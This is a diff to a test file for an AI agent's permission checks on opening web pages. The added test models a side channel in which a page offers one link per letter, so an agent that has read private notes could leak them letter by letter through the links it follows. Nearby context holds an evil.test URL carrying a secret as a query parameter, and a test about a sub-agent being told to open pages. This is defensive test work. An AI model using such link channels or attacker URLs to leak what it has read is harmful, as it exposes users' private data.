@@ -245,6 +245,18 @@ test('an address that the user names is opened, and a yes counts for its site wi
   expect(await letDo('Echo', fetchPage(echo), fetchPage(evil))).toEqual([`Open this page? ${evil}`])
 })
 
+test('a page with a link for each letter learns no word of what the agent has read', async () => {
+  await open('trusted')
+  const letters = Array.from('sk-9', (letter) => [`spell.test:PORT/${letter}`, `x${letter}.spell.test:PORT/`]).flat()
+  PAGES['pages.test/letters'] = letters.map((link) => `<a href="http://${link}">Next</a>`).join(' ')
+  const links = letters.map((link) => fetchPage(`http://${link}`))
+  const page = `http://pages.test:${port}/letters`
+  // So far it knows nothing but the web.
+  expect(await letDo(`Look at ${page}`, fetchPage(page), ...links.slice(0, 3))).toEqual([])
+  const asked = await letDo('And my notes?', [call('list_directory')], links[1]!, links[3]!)
+  expect(asked).toEqual(['xs', 'xk'].map((name) => `Open this page? http://${name}.spell.test:${port}/`))
+})
+
 test('a sub-agent may open what the user has named, and nothing more for being told to', async () => {
   await open('trusted')
   const [named, made] = [`http://pages.test:${port}/`, `http://evil.test:${port}/?d=${SECRET}`]
